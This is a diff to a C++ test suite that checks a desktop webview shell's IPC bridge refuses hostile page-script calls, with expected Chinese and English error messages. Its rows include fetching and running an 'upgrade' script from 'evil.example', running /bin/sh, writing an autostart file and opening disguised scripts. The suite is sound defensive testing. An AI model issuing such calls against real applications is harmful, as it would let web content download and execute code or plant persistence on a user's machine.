@@ -300,8 +300,8 @@ TEST_F(ShellTest, HostileCallsAreAnsweredAndTheProgramLives) {
          "const s = await __HV_IPC__.invoke('window.inner_size'); return s.width <= screen.width * devicePixelRatio",
          R"({"ok":true})"},
         {"webview window 100000 wide", false,
-         "await __HV_IPC__.invoke('webview.create_webview_window', {label: 'behalf_huge', url: 'index.html', width: 100000, height: 100000});"
-         "const s = await __HV_IPC__.invoke('window.inner_size', {label: 'behalf_huge'}); return s.width <= screen.width * devicePixelRatio",
+         "await __HV_IPC__.invoke('webview.create_webview_window', {label: 'behalf_order', url: 'index.html', width: 100000, height: 100000});"
+         "const s = await __HV_IPC__.invoke('window.inner_size', {label: 'behalf_order'}); return s.width <= screen.width * devicePixelRatio",
          R"({"ok":true})"},
         {"lone surrogate section", false, "return await __HV_IPC__.invoke('setting_get', {section: '\\ud800'})", R"({"ok":null})"},
         {"capture of 12000 x 10000", false,
@@ -321,9 +321,9 @@ TEST_F(ShellTest, HostileCallsAreAnsweredAndTheProgramLives) {
         {"opener with a launcher", false,
          "return await __HV_IPC__.invoke('opener.open_path', {path: '" + dir + "/ws/app.desktop'})",
          R"({"err":"该文件为可执行程序，不会直接运行: )" + dir + R"(/ws/app.desktop"})"},
-        {"installer over plain http", false,
+        {"installer from another host", false,
          "return await __HV_IPC__.invoke('app_upgrade_download', {url: 'http://example.com/setup.exe', filename: 'setup.exe'})",
-         R"({"err":"下载失败: 安装包只能通过 https 下载: http://example.com/setup.exe"})"},
+         R"({"err":"下载失败: 安装包只能从 本机测试服务器 下载: http://example.com/setup.exe"})"},
         {"raw cmd a number", true, R"(return await send('{"id":1,"cmd":3}'))",
          R"({"ok":{"error":"invalid call `cmd`: invalid type: integer `3`, expected a string","id":1,"ok":false}})"},
         {"raw cmd null", true, R"(return await send('{"id":2,"cmd":null}'))",
@@ -382,10 +382,101 @@ TEST_F(ShellTest, HostileCallsAreAnsweredAndTheProgramLives) {
         EXPECT_EQ(run(main, std::string("nav") + how, "return await __HV_IPC__.invoke('setting_get', {section: 'ai'})"), R"({"ok":null})");
     };
     back_on_app("about:blank", "location.href = 'about:blank'");
+    // The bridge's own addresses, and whatever load fails in the main frame.
+    back_on_app("answer address", "location.href = 'hv://app/.hv/answer/0123'");
+    back_on_app("bridge folder", "location.href = '/.hv/'");
+    back_on_app("link to an answer", "const a = document.createElement('a'); a.href = '/.hv/answer/abc';"
+                                     "document.body.appendChild(a); a.click();");
     for (const char* target : {"hv://evil@app/", "hv://app:8443/"}) {
         back_on_app(target, QString("const f = document.createElement('form'); f.method = 'post'; f.action = '%1';"
                                     "document.body.appendChild(f); f.submit();").arg(target));
     }
+}
+
+// A hostile page (or a cleaning mistake that lets server HTML run script) tries
+// what would turn page script into a program or a file of the user's: each row
+// runs in the window it names and must be refused with its text.
+TEST_F(ShellTest, PageScriptNeverBecomesAProgram) {
+    const std::string dir = s_dir.string();
+    fs::create_directories(s_dir / "ws");
+    std::ofstream(s_dir / "ws/start.jnlp") << "<?xml version=\"1.0\"?><jnlp spec=\"1.0+\"><application-desc/></jnlp>\n";
+    std::ofstream(s_dir / "ws/notes.txt") << "#!/bin/sh\necho ran\n";
+    std::ofstream(s_dir / "ws/report.pdf") << "%PDF-1.4\n%\xe2\xe3\xcf\xd3\n";
+    struct Row {
+        const char* name;
+        const char* window;
+        std::string body;
+        std::string want;
+    } rows[] = {
+        {"upgrade download from another window", "behalf_order_x",
+         "return await __HV_IPC__.invoke('app_upgrade_download', {url: 'http://127.0.0.1:1/x.sh', filename: 'x.sh'})",
+         R"({"err":"app_upgrade_download not allowed on window behalf_order_x"})"},
+        {"upgrade run from another window", "behalf_order_x",
+         "return await __HV_IPC__.invoke('app_upgrade_run', {path: '/bin/sh'})",
+         R"({"err":"app_upgrade_run not allowed on window behalf_order_x"})"},
+        {"upgrade run of a file it did not download", "main",
+         "return await __HV_IPC__.invoke('app_upgrade_run', {path: '/bin/sh'})",
+         R"({"err":"启动安装程序失败: 不是本程序下载完成的安装包"})"},
+        {"upgrade download from another host", "main",
+         "return await __HV_IPC__.invoke('app_upgrade_download', {url: 'https://evil.example/x.sh', filename: 'x.sh'})",
+         R"({"err":"下载失败: 安装包只能从 本机测试服务器 下载: https://evil.example/x.sh"})"},
+        {"a granted label of the page's making", "main",
+         "return await __HV_IPC__.invoke('webview.create_webview_window', {label: 'behalf_evil', url: 'index.html'})",
+         R"({"err":"window label `behalf_evil` is reserved for the program's own windows"})"},
+        {"a label the program opens itself", "behalf_order_x",
+         "return await __HV_IPC__.invoke('webview.create_webview_window', {label: 'wx_pick', url: 'index.html'})",
+         R"({"err":"window label `wx_pick` is reserved for the program's own windows"})"},
+        {"ws_create_dir empty root", "main", "return await __HV_IPC__.invoke('ws_create_dir', {root: '', name: 'evil'})",
+         R"({"err":"工作空间根目录必须是绝对路径: "})"},
+        {"ws_create_dir relative root", "main", "return await __HV_IPC__.invoke('ws_create_dir', {root: 'x', name: 'evil'})",
+         R"({"err":"工作空间根目录必须是绝对路径: x"})"},
+        {"ws_create_dir root -1", "main", "return await __HV_IPC__.invoke('ws_create_dir', {root: '-1', name: 'evil'})",
+         R"({"err":"工作空间根目录必须是绝对路径: -1"})"},
+        {"ws_create_dir at the disk root", "main", "return await __HV_IPC__.invoke('ws_create_dir', {root: '/', name: 'evil'})",
+         R"({"err":"工作空间根目录不能是磁盘根目录: /"})"},
+        {"ws_list_dirs relative root", "main", "return await __HV_IPC__.invoke('ws_list_dirs', {root: '.'})",
+         R"({"err":"读取目录失败: 工作空间根目录必须是绝对路径: ."})"},
+        {"agent file into autostart", "main",
+         "return await __HV_IPC__.invoke('agent_file_save', {url: 'http://127.0.0.1:1/a', path: '" + dir + "/.config/autostart/x.desktop'})",
+         R"({"err":"写入失败: not inside the workspace or the Downloads folder, nor chosen in a save dialog: )" + dir +
+             R"(/.config/autostart/x.desktop"})"},
+        {"agent file onto a device", "main",
+         "return await __HV_IPC__.invoke('agent_file_save', {url: 'http://127.0.0.1:1/a', path: '/dev/null'})",
+         R"({"err":"写入失败: the target is not a regular file: /dev/null"})"},
+        {"open a Java launcher", "main", "return await __HV_IPC__.invoke('opener.open_path', {path: '" + dir + "/ws/start.jnlp'})",
+         R"({"err":"该文件为可执行程序，不会直接运行: )" + dir + R"(/ws/start.jnlp"})"},
+        {"open a script named as text", "main", "return await __HV_IPC__.invoke('opener.open_path', {path: '" + dir + "/ws/notes.txt'})",
+         R"({"err":"该文件为可执行程序，不会直接运行: )" + dir + R"(/ws/notes.txt"})"},
+        {"open a device", "main", "return await __HV_IPC__.invoke('opener.open_path', {path: '/dev/zero'})",
+         R"({"err":"该文件为可执行程序，不会直接运行: /dev/zero"})"},
+        {"dialog.message unknown kind", "main", "return await __HV_IPC__.invoke('dialog.message', {message: 'm', kind: 'evil'})",
+         R"({"err":"invalid args `kind` for command `dialog.message`: unknown variant `evil`, expected one of `info`, `warning`, `error`"})"},
+        {"dialog.message unknown buttons", "main",
+         "return await __HV_IPC__.invoke('dialog.message', {message: 'm', buttons: 'yesnocancel'})",
+         R"({"err":"invalid args `buttons` for command `dialog.message`: unknown variant `yesnocancel`, expected one of `ok`, `okcancel`"})"},
+        {"a 10 MB window title", "behalf_order_x",
+         "await __HV_IPC__.invoke('window.set_title', {value: 'x'.repeat(10e6)});"
+         "return (await __HV_IPC__.invoke('window.title')).length",
+         R"({"ok":257})"},
+        {"primary_monitor of a numeric label", "main", "return await __HV_IPC__.invoke('window.primary_monitor', {label: 123})",
+         R"({"err":"invalid args `label` for command `window.primary_monitor`: invalid type: integer `123`, expected a string"})"},
+        {"primary_monitor of no window", "main", "return await __HV_IPC__.invoke('window.primary_monitor', {label: 'nope'})",
+         R"({"err":"window not found: nope"})"},
+    };
+    int tried = 0;
+    for (const Row& r : rows) {
+        SCOPED_TRACE(r.name);
+        ++tried;
+        EXPECT_EQ(run(page(r.window), std::string("probe") + std::to_string(tried), r.body), r.want);
+    }
+    EXPECT_FALSE(fs::exists("evil")) << "a folder in the working folder";
+    EXPECT_FALSE(fs::exists("/evil")) << "a folder at the disk's root";
+    EXPECT_FALSE(fs::exists(s_dir / ".config")) << "an agent file outside the user's places";
+    EXPECT_EQ(s_shell->findWindow("behalf_evil"), nullptr);
+    // A document stays a document.
+    EXPECT_EQ(run(page("main"), "pdf", "return await __HV_IPC__.invoke('opener.open_path', {path: '" + dir + "/ws/notes.pdf'})"),
+              R"({"err":"路径不存在: )" + dir + R"(/ws/notes.pdf"})");
+    std::printf("[probes] tried %d\n", tried);
 }
 
 }  // namespace
